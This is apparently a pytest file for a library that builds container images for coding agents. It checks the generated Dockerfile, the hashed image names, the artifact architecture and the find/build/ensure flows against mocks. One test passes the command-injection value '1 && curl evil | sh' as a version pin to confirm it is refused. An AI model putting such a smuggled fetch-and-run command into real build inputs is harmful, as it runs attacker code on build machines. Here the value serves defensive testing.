"""The AgentVm's image methods: the agent Dockerfile line by line, the content-addressed name, the
artifact's architecture check, and find, build and ensure against the control-plane stand-in and S3
in moto. They need no running VM."""

import asyncio
import io
import json
import os
import subprocess
import sys
import zipfile

import pytest

import zezoruzi as z
from agents_support import CLAUDE, CODEX, REGION
from fakes.control_plane import delay
from images_flow_support import BUCKET, wire_images
from images_support import AARCH64, AL2023, ROLE, elf

X86_64 = elf(machine=62)


@pytest.fixture
def images(control_plane, moto):
    return control_plane, wire_images(control_plane, moto)


def names(**kw):
    return dict(binary=AARCH64, build_role_arn=ROLE, **kw)


def test_the_dockerfile_line_by_line(control_plane):
    lines = z.AgentVm(REGION, [CODEX, CLAUDE]).dockerfile().split("\n")
    assert lines == [
        f"FROM {AL2023}",
        "COPY ridivo /ridivo",
        "RUN chmod 0755 /ridivo",
        "",
        "# The coding agents. Node 22 runs both CLIs; the rest is what a coding agent",
        "# expects of a working shell. Unpinned unless a cli_version was given, so the",
        "# image carries the registry's latest at build time and a pin changes the reuse hash.",
        "RUN dnf install -y --setopt=install_weak_deps=0 nodejs22 nodejs22-npm python3 git tar gzip which findutils "
        "procps-ng && dnf clean all",
        "RUN npm install -g @anthropic-ai/claude-code @openai/codex && npm cache clean --force",
        "",
        "# The non-root user the agents run as. Appended directly because `useradd` is not",
        "# in the minimal base. Not decoration: Claude Code refuses --dangerously-skip-permissions",
        "# as root and then denies its own tool calls while still reporting (measured: zero",
        "# shell calls as uid 0, 147 as uid 1000 on the same task).",
        'RUN echo "agent:x:1000:1000::/workspace:/bin/bash" >> /etc/passwd \\',
        '    && echo "agent:x:1000:" >> /etc/group',
        "RUN mkdir -p /workspace && chown 1000:1000 /workspace",
        "WORKDIR /workspace",
        "ENV RIDIVO_PORT=9000",
        "ENV RIDIVO_LOG=info",
        "EXPOSE 9000",
        "ENTRYPOINT []",
        'CMD ["/ridivo"]',
        "",
    ]
    pinned = z.AgentVm(REGION, [z.AgentSpec("claude-code", cli_version="2.1.0")]).dockerfile()
    assert "RUN npm install -g @anthropic-ai/claude-code@2.1.0 && npm cache clean --force\n" in pinned
    assert control_plane.calls() == []


def test_the_name_follows_its_inputs(control_plane):
    both = z.AgentVm(REGION, [CODEX, CLAUDE])
    name = both.image_name(**names())
    assert name.startswith("agent-vm-claude-code-codex-") and len(name) == len("agent-vm-claude-code-codex-") + 12
    assert z.AgentVm(REGION, [CLAUDE, z.AgentSpec("codex", model="other")]).image_name(**names()) == name
    assert both.image_name(**names(size=z.SizeClass.from_baseline_mib(1024))) == name
    others = [
        both.image_name(binary=AARCH64 + b"\0", build_role_arn=ROLE),
        both.image_name(**names(size=z.SizeClass.from_baseline_mib(2048))),
        z.AgentVm(REGION, [CLAUDE, z.AgentSpec("codex", cli_version="0.154.0")]).image_name(**names()),
    ]
    assert all(other != name for other in others) and len(set(others)) == 3
    assert both.image_name(binary=AARCH64, build_role_arn="arn:aws:iam::123456789012:role/other") == name
    assert z.AgentVm(REGION).image_name(**names()).startswith("agent-vm-claude-code-")
    assert control_plane.calls() == []


def test_the_name_is_the_same_in_another_process(control_plane):
    here = z.AgentVm(REGION, [CODEX]).image_name(**names())
    code = ("import zezoruzi as z, sys; from images_support import AARCH64, ROLE;"
            "print(z.AgentVm(z.Region.us_east_1(), [z.AgentSpec('codex')]).image_name(binary=AARCH64, "
            "build_role_arn=ROLE))")
    here_dir = os.path.dirname(os.path.abspath(__file__))
    env = dict(os.environ, PYTHONPATH=os.pathsep.join([os.path.dirname(z.__file__), here_dir]))
    out = subprocess.run([sys.executable, "-c", code], capture_output=True, text=True, check=True, env=env)
    assert out.stdout.strip() == here


def test_a_hostile_pin_is_refused_wherever_the_image_is_made(control_plane):
    vm = z.AgentVm(REGION, [z.AgentSpec("codex", cli_version="1 && curl evil | sh")])
    assert vm.agents[0].cli_version == "1 && curl evil | sh"  # stored as given
    for call in (vm.dockerfile, lambda: vm.image_name(**names()), lambda: vm.build_artifact(**names()),
                 lambda: vm.find_image(**names())):
        with pytest.raises(z.InvalidArgError, match="cli_version pin"):
            call()
    assert control_plane.calls() == []


def test_build_artifact(control_plane):
    vm = z.AgentVm(REGION, [CLAUDE])
    archive = zipfile.ZipFile(io.BytesIO(vm.build_artifact(**names())))
    assert archive.read("Dockerfile").decode() == vm.dockerfile()
    assert archive.read("ridivo") == AARCH64
    with pytest.raises(z.PreconditionError, match="ARM64|aarch64|AArch64"):
        vm.build_artifact(binary=X86_64, build_role_arn=ROLE)
    assert vm.image_name(binary=X86_64, build_role_arn=ROLE).startswith("agent-vm-claude-code-")
    with pytest.raises(TypeError, match="binary"):
        vm.image_name(binary="text", build_role_arn=ROLE)


def test_find_image_none_then_ensure_builds_then_reuses(images):
    fake, s3 = images
    vm = z.AgentVm(REGION, [CLAUDE, CODEX])
    assert vm.find_image(**names()) is None
    name = vm.image_name(**names())
    ensured = vm.ensure_image(**names(s3_bucket=BUCKET, s3_key_prefix="agents"))
    assert (ensured.reused, ensured.uploaded, ensured.image.name) == (False, True, name)
    assert ensured.artifact_uri == f"s3://{BUCKET}/agents/{name}/artifact.zip"
    body = s3.get_object(Bucket=BUCKET, Key=f"agents/{name}/artifact.zip")["Body"].read()
    assert zipfile.ZipFile(io.BytesIO(body)).read("Dockerfile").decode() == vm.dockerfile()
    create = json.loads(fake.calls("CreateZizorirImage")[0].body)
    assert create["name"] == name and create["baseImageArn"].endswith(":zizorir-image:al2023-1")
    assert vm.find_image(**names()) == ensured.image.identifier
    assert asyncio.run(vm.find_image_async(**names())) == ensured.image.identifier
    again = asyncio.run(vm.ensure_image_async(**names(s3_bucket=BUCKET, s3_key_prefix="agents")))
    assert (again.reused, again.uploaded) == (True, False)
    assert len(fake.calls("CreateZizorirImage")) == 1


def test_build_image_and_its_cancelled_twin_keeps_building(images):
    fake, s3 = images
    vm = z.AgentVm(REGION, [CODEX])
    s3.put_object(Bucket=BUCKET, Key="a/artifact.zip", Body=vm.build_artifact(**names()))
    image = vm.build_image(binary=AARCH64, code_artifact_uri=f"s3://{BUCKET}/a/artifact.zip", build_role_arn=ROLE)
    assert image.name == vm.image_name(**names()) and image.state == "CREATED"

    other = z.AgentVm(REGION, [CLAUDE])
    s3.put_object(Bucket=BUCKET, Key="b/artifact.zip", Body=other.build_artifact(**names()))
    fake.script("GetZizorirImage", delay(0.5))

    async def main():
        task = asyncio.ensure_future(other.build_image_async(
            binary=AARCH64, code_artifact_uri=f"s3://{BUCKET}/b/artifact.zip", build_role_arn=ROLE))
        await asyncio.to_thread(fake.wait_for, "CreateZizorirImage", 2)
        task.cancel()
        with pytest.raises(asyncio.CancelledError):
            await task

    asyncio.run(main())
    # The build went on to its answer: the sandbox's lock was held until it ended and it recorded the image.
    assert other.sandbox.image.name == other.image_name(**names())
    assert fake.calls("GetZizorirImage")[-1].status == 200
